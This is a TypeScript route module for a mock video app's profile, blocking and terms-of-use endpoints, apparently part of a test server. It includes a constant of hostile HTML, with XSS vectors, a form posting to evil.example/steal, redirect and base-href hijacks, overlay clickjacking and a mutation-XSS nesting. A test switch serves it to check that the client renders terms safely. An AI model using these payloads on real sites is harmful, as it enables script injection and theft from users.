// The profile area: the own profile with its videos, the liked videos, another user's profile,
// the blocked users and blocking, and the terms of use (whether the user agreed, the text, the
// agreement). Seeded users have agreed to the terms; users made later have not.
import type { FastifyInstance } from 'fastify';
import type { RouteContext } from '../context.ts';
import type { UserRecord, VideoRecord } from '../state.ts';
import { findUser, follows, nextId, seedState } from '../state.ts';
import { UNAUTHENTICATED, areaData, idOf, pageOf } from './area_data.ts';
import { videoRecord } from './videos.ts';
import { fileUserReport } from './social.ts';

/**
 * The profile tests count on this size: they expect 11 posts to fit on two pages.
 */
const PROFILE_PAGE_SIZE = 6;
const BLOCKED_PAGE_SIZE = 10;
export const APP_VERSION = 'Version 1.0.0';

export const TERMS_TITLE = 'End User License Agreement';
export const TERMS_HTML =
  '<h2>Terms of use</h2>' +
  '<p>By using this app you agree not to post <b>objectionable content</b> and not to abuse other users.</p>' +
  '<p>Read the full text at <a href="https://example.com/terms">example.com/terms</a>.</p>';
/** What a hostile terms text could carry; none of it may run in the app. */
export const TERMS_PAYLOAD =
  '<script>window.__termsScriptRan = true;</script>' +
  '<img src="x-missing.png" onerror="window.__termsOnerrorRan = true" alt="">' +
  '<iframe src="javascript:parent.__termsFrameRan = true"></iframe>' +
  '<a href="javascript:window.__termsLinkRan = true">click me</a>' +
  '<form action="https://evil.example/steal"><input name="q"><button>Send</button></form>' +
  '<style>button{display:none!important}</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Agree to continue</div>' +
  '<div class="route-popup loading-overlay" id="root">covering by the app\'s own classes</div>' +
  '<textarea>t</textarea><select><option>o</option></select>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">' +
  '<link rel="stylesheet" href="https://evil.example/x.css">' +
  '<svg width="9999" height="9999" style="position:fixed;top:0;left:0"><a href="https://evil.example/"><rect width="100%" height="100%"/></a></svg>' +
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__termsMathRan = true"></style></mglyph></table></mtext></math>';

interface ProfileData {
  /** Users whose agreement differs from the default (seeded: agreed; others: not). */
  agreements: Map<number, boolean>;
  /** The terms text carries the hostile payload. */
  termsPayload: boolean;
}

/**
 * Built once when the module loads, from a seed of its own and not from the running state. A user
 * registered later is therefore missing here, even though `ctx.state.users` holds them.
 */
const seededUsers = new Set(seedState().users.map((u) => u.user_id));

/**
 * The starting value is passed as a function, so whenever it is built it gets a new Map and not
 * one shared between servers.
 */
function data(ctx: RouteContext): ProfileData {
  return areaData(ctx, 'profile', () => ({ agreements: new Map(), termsPayload: false }));
}

/**
 * A stored answer wins over the default. `??` matters here: an explicit false for a seeded user is
 * kept, while `||` would fall through to the seed and answer true.
 */
export function hasAgreed(ctx: RouteContext, userId: number): boolean {
  return data(ctx).agreements.get(userId) ?? seededUsers.has(userId);
}

export function setAgreed(ctx: RouteContext, userId: number, agreed: boolean): void {
  data(ctx).agreements.set(userId, agreed);
}

export function setTermsPayload(ctx: RouteContext, on: boolean): void {
  data(ctx).termsPayload = on;
}

/**
 * Sorts a copy, so the order of the state's own list stays untouched. Comparing `created_at` as
 * text gives time order only while the times share one fixed-width format. Equal times fall back
 * to the higher `video_id` first, which keeps the order stable from page to page.
 */
function newestFirst(videos: VideoRecord[]): VideoRecord[] {
  return videos.toSorted((a, b) => b.created_at.localeCompare(a.created_at) || b.video_id - a.video_id);
}

/**
 * Pages count from 1. With size 6, page 2 is `slice(6, 12)`, so 11 rows give 5 there, and a page
 * past the end is empty instead of an error.
 */
function pageSlice<T>(rows: T[], page: number, size: number): T[] {
  return rows.slice((page - 1) * size, page * size);
}

/** A profile page as the profile replies carry it under `data`. */
function profileRecord(ctx: RouteContext, user: UserRecord, viewerId: number, videos: VideoRecord[], page: number): Record<string, unknown> {
  const { state } = ctx;
  // Summed over all posts of the user and not over `videos`, so the figure is the same whether the
  // reply lists own, visible or liked posts. `totalRecords` and `totalVideos` do follow the list
  // passed in.
  const likes = state.videos.filter((v) => v.user_id === user.user_id).reduce((sum, v) => sum + v.total_likes, 0);
  // One direction only: whether the viewer has blocked this user, not the reverse.
  const blocked = state.blocks.some((b) => b.user_id === viewerId && b.blocked_id === user.user_id);
  // Sorted as a whole before the page is cut; sorting after the cut would only order each page
  // within itself. The totals also need the full length, not that of the page.
  const ordered = newestFirst(videos);
  return {
    totalRecords: ordered.length,
    totalVideosLike: String(likes),
    totalFollowings: state.follows.filter((f) => f.follower_id === user.user_id).length,
    totalFollowers: state.follows.filter((f) => f.following_id === user.user_id).length,
    totalVideos: ordered.length,
    blocked: blocked ? 'yes' : 'no',
    large_pic: ctx.mediaUrl(user.large_pic),
    small_pic: ctx.mediaUrl(user.small_pic),
    followText: viewerId === user.user_id ? '' : follows(ctx.state, viewerId, user.user_id) ? 'Unfollow' : 'Follow',
    name: `${user.fname} ${user.lname}`.trim(),
    bio: user.bio,
    username: user.username,
    version: APP_VERSION,
    isVerified: user.isVerified,
    data: pageSlice(ordered, page, PROFILE_PAGE_SIZE).map((v) => videoRecord(ctx, v, viewerId)),
  };
}

/** Another user's videos as the viewer may see them. */
function visibleVideos(ctx: RouteContext, owner: UserRecord, viewerId: number): VideoRecord[] {
  // Privacy 0 shows a post to everyone and 2 to followers of the owner; with any other value only
  // the owner sees it. For example, a viewer who does not follow the owner gets the posts with 0
  // and none with 2. The last condition lets owners see all their posts.
  return ctx.state.videos.filter(
    (v) => v.user_id === owner.user_id && (v.privacy === 0 || (v.privacy === 2 && follows(ctx.state, viewerId, owner.user_id)) || viewerId === owner.user_id),
  );
}

export function register(app: FastifyInstance, ctx: RouteContext): void {
  // The handlers below keep this one reference, so changes must be made inside the state object. A
  // different object put on `ctx` later would not be seen by the handlers that use `state`.
  const { state } = ctx;

  app.post('/api/v1/fetch-login-user-info', async (request, reply) => {
    const user = ctx.bearerUser(request);
    if (user === null) return ctx.reply(reply, UNAUTHENTICATED, 401);
    // No privacy filter, since users see all their own posts. Passing the user as viewer below
    // also leaves `followText` empty.
    const own = state.videos.filter((v) => v.user_id === user.user_id);
    return ctx.reply(reply, { status: 'success', data: profileRecord(ctx, user, user.user_id, own, pageOf(ctx.input(request))) });
  });

  app.post('/api/v1/fetch-login-user-fav-videos', async (request, reply) => {
    const user = ctx.bearerUser(request);
    if (user === null) return ctx.reply(reply, UNAUTHENTICATED, 401);
    const liked = new Set(state.video_likes.filter((l) => l.user_id === user.user_id).map((l) => l.video_id));
    // A like does not keep a post in the list: once the post is no longer privacy 0 it drops out,
    // unless it is the user's own. This is narrower than `visibleVideos`, as posts for followers
    // are left out even when the user follows their owner.
    const videos = state.videos.filter((v) => liked.has(v.video_id) && (v.privacy === 0 || v.user_id === user.user_id));
    return ctx.reply(reply, { status: 'success', data: profileRecord(ctx, user, user.user_id, videos, pageOf(ctx.input(request))) });
  });

  app.post('/api/v1/fetch-user-info', async (request, reply) => {
    const input = ctx.input(request);
    // A missing or unreadable id becomes 0, which ends in "User not found" as long as no user has
    // the id 0.
    const owner = findUser(state, idOf(input, 'user_id') ?? 0);
    if (owner === undefined) return ctx.reply(reply, { status: 'error', msg: 'User not found' });
    // This route also answers without a signed-in user. The viewer id is then 0, which relies on
    // no follow or block being recorded under 0, so such a viewer sees just the posts with privacy
    // 0.
    const viewerId = ctx.bearerUser(request)?.user_id ?? 0;
    return ctx.reply(reply, { status: 'success', data: profileRecord(ctx, owner, viewerId, visibleVideos(ctx, owner, viewerId), pageOf(input)) });
  });

  app.get('/api/v1/blocked-users-list', async (request, reply) => {
    const user = ctx.bearerUser(request);
    if (user === null) return ctx.reply(reply, UNAUTHENTICATED, 401);
    // Blocks whose user no longer exists are dropped before paging, so `total` counts the same
    // rows that the pages show.
    const rows = state.blocks
      .filter((b) => b.user_id === user.user_id)
      .map((b) => findUser(state, b.blocked_id))
      .filter((u): u is UserRecord => u !== undefined);
    // With 23 blocked users, page 3 carries 3 rows while `total` stays 23.
    const page = pageSlice(rows, pageOf(ctx.input(request)), BLOCKED_PAGE_SIZE).map((u) => ({
      user_id: u.user_id,
      user_dp: ctx.mediaUrl(u.user_dp),
      username: u.username,
      fname: u.fname,
      lname: u.lname,
      followText: 'Unblock',
      online: u.online,
    }));
    return ctx.reply(reply, { status: 'success', blockList: { total: rows.length, data: page } });
  });

  app.post('/api/v1/block-user', async (request, reply) => {
    const user = ctx.bearerUser(request);
    if (user === null) return ctx.reply(reply, UNAUTHENTICATED, 401);
    const target = findUser(state, idOf(ctx.input(request), 'user_id') ?? 0);
    if (target === undefined) return ctx.reply(reply, { status: 'error', msg: 'User not found' });
    if (target.user_id === user.user_id) return ctx.reply(reply, { status: 'error', msg: 'You cannot block yourself' });
    // The route is a toggle: the same request blocks a user and, sent again, unblocks them. At
    // most one entry per pair is added this way, so removing a single one is enough to unblock.
    const index = state.blocks.findIndex((b) => b.user_id === user.user_id && b.blocked_id === target.user_id);
    if (index >= 0) {
      state.blocks.splice(index, 1);
      // `block` names what the next press would do, not the present state: "Block" after an
      // unblock and "Unblock" after a block.
      return ctx.reply(reply, { status: 'success', block: 'Block', msg: 'User unblocked successfully' });
    }
    state.blocks.push({ user_id: user.user_id, blocked_id: target.user_id });
    // A report goes with a block only; an unblock files none whatever it carries.
    const report = ctx.input(request)['report'];
    // The flag may arrive as a JSON boolean or number, or as form text, so each spelling is
    // compared exactly. A plain truthiness test would also take the text "false" or "0" as a yes.
    if (report === true || report === 'true' || report === 1 || report === '1') fileUserReport(ctx, user.user_id, target.user_id);
    return ctx.reply(reply, { status: 'success', block: 'Unblock', msg: 'User blocked successfully' });
  });

  app.get('/api/v1/get-eula-agree', async (request, reply) => {
    const user = ctx.bearerUser(request);
    if (user === null) return ctx.reply(reply, UNAUTHENTICATED, 401);
    return ctx.reply(reply, { status: 'success', eulaAgree: hasAgreed(ctx, user.user_id) ? 1 : 0 });
  });

  app.get('/api/v1/end-user-license-agreement', async (_request, reply) => {
    // The switch is read on each request, so the control route takes effect from the next fetch
    // on.
    const content = TERMS_HTML + (data(ctx).termsPayload ? TERMS_PAYLOAD : '');
    return ctx.reply(reply, { status: 'success', data: { title: TERMS_TITLE, content } });
  });

  app.post('/api/v1/update-eula-agree', async (request, reply) => {
    const user = ctx.bearerUser(request);
    if (user === null) return ctx.reply(reply, UNAUTHENTICATED, 401);
    setAgreed(ctx, user.user_id, true);
    return ctx.reply(reply, { status: 'success', msg: 'Agreement saved' });
  });

  // Test controls: whether a user has agreed, and the hostile terms text.
  app.post('/__control/eula', async (request, reply) => {
    const body = (request.body ?? {}) as Record<string, unknown>;
    const userId = idOf(body, 'user_id');
    // Only a real boolean passes, so the text "false" is refused and not stored as an agreement.
    if (userId === null || typeof body['agreed'] !== 'boolean') {
      return reply.code(400).send({ ok: false, error: 'expected {user_id, agreed: boolean}' });
    }
    setAgreed(ctx, userId, body['agreed']);
    return { ok: true };
  });

  // Test control: gives a user `count` more posts (copies of the seeded clips, newest last), each
  // liked by `liked_by` when given, so profile grids have several pages.
  app.post('/__control/profile-videos', async (request, reply) => {
    const body = (request.body ?? {}) as Record<string, unknown>;
    const owner = findUser(state, idOf(body, 'user_id') ?? 0);
    const count = idOf(body, 'count');
    // Three outcomes are kept apart: null when no `liked_by` was sent, undefined when one was sent
    // but matches no user, otherwise the record. Only undefined is refused below.
    const likedBy = body['liked_by'] === undefined ? null : findUser(state, idOf(body, 'liked_by') ?? 0);
    // Everything is checked before the loop, so a refused request adds no posts.
    if (owner === undefined || count === null || count > 200 || likedBy === undefined) {
      return reply.code(400).send({ ok: false, error: 'expected {user_id, count (1 to 200), liked_by?}' });
    }
    const ids: number[] = [];
    for (let i = 0; i < count; i++) {
      // Cycles through 12 clips with two-digit numbers: i = 0 gives "01", i = 11 gives "12" and i
      // = 12 starts again at "01".
      const clip = String((i % 12) + 1).padStart(2, '0');
      // The id is worked out from the current list, so each post has to be pushed before the next
      // id is taken; ids collected up front could repeat.
      const videoId = nextId(state.videos, 'video_id');
      // The times rise by one minute per post, so i = 75 gets 01:15:00. With at most 200 posts the
      // last is 03:19:00, so neither the hour wrap nor a tie comes up within one request, and
      // newest-first order lists the last created post first.
      state.videos.push({
        video_id: videoId,
        user_id: owner.user_id,
        video: `uploads/videos/clip${clip}.mp4`,
        thumb: `uploads/thumbs/clip${clip}.jpg`,
        description: `Post ${i + 1} of ${owner.username}`,
        sound_id: 0,
        total_likes: likedBy === null ? 0 : 1,
        total_comments: 0,
        total_views: 1500,
        privacy: 0,
        wide: 0,
        created_at: `2024-01-01 ${String(Math.floor(i / 60) % 24).padStart(2, '0')}:${String(i % 60).padStart(2, '0')}:00`,
      });
      // Goes with the `total_likes` of 1 set above. The count and the like rows are stored
      // separately, so both have to change together.
      if (likedBy !== null) state.video_likes.push({ user_id: likedBy.user_id, video_id: videoId });
      ids.push(videoId);
    }
    return { ok: true, video_ids: ids };
  });

  app.post('/__control/terms', async (request, reply) => {
    const body = (request.body ?? {}) as Record<string, unknown>;
    if (typeof body['payload'] !== 'boolean') return reply.code(400).send({ ok: false, error: 'expected {payload: boolean}' });
    setTermsPayload(ctx, body['payload']);
    return { ok: true };
  });
}
